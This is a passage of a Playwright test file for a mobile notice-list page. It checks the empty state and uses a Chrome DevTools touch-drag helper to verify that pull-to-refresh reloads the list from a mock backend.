      backend.force('GET', '/notice', reply);
      await openNotices(page);
      await expect(list(page).getByTestId('empty-page')).toContainText('没有公告');
      await expect(list(page).getByTestId('notice-row')).toHaveCount(0);
      if (label === 'an empty list') await page.screenshot({ path: 'screenshots/notices-empty.png' });
    });
  }

  test('pulling down reloads the list', async ({ page, backend }) => {
    await loginAsDealer(page);
    // Forced for one request, so the first load is empty and the reload gets the mock's own four
    // notices. The rows can therefore come only from the pull.
    backend.force('GET', '/notice', { body: [] });
    await openNotices(page);
    await expect(list(page).getByTestId('empty-page')).toBeVisible();
    await pullDown(page, backend);
    await expect(list(page).getByTestId('notice-row')).toHaveCount(4);
  });
});

/** A finger drags the list down from its top and lets go. */
async function pullDown(page: Page, backend: MockBackend) {
  // The count is taken before the gesture, so the final check asks for exactly one more request,
  // whatever was loaded earlier.
  const before = backend.requestsTo('/notice').length;
  const area = page.locator('[data-route="/account/notice"]').getByTestId('notice-page');
  const box = await area.boundingBox();
  if (!box) throw new Error('no list');
  const x = box.x + box.width / 2;
  const y0 = box.y + 120;
  // The drag is sent as raw touch events through the DevTools protocol, because Playwright's
  // touchscreen offers just a tap. This ties the helper to Chromium.
  const session = await page.context().newCDPSession(page);
  // The protocol expects an empty list of touch points when the finger lifts, so the y given with
  // touchEnd is ignored.
  const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', y: number) =>
    session.send('Input.dispatchTouchEvent', {
      type,
      touchPoints: type === 'touchEnd' ? [] : [{ x, y }],
    });
  await touch('touchStart', y0);
  // Moves in 20 steps of 12 units, 240 in all, so that the page sees a continuous drag and not a
  // single jump.
  for (let i = 1; i <= 20; i++) await touch('touchMove', y0 + i * 12);
  await touch('touchEnd', y0 + 240);
  await expect.poll(() => backend.requestsTo('/notice').length).toBe(before + 1);
}
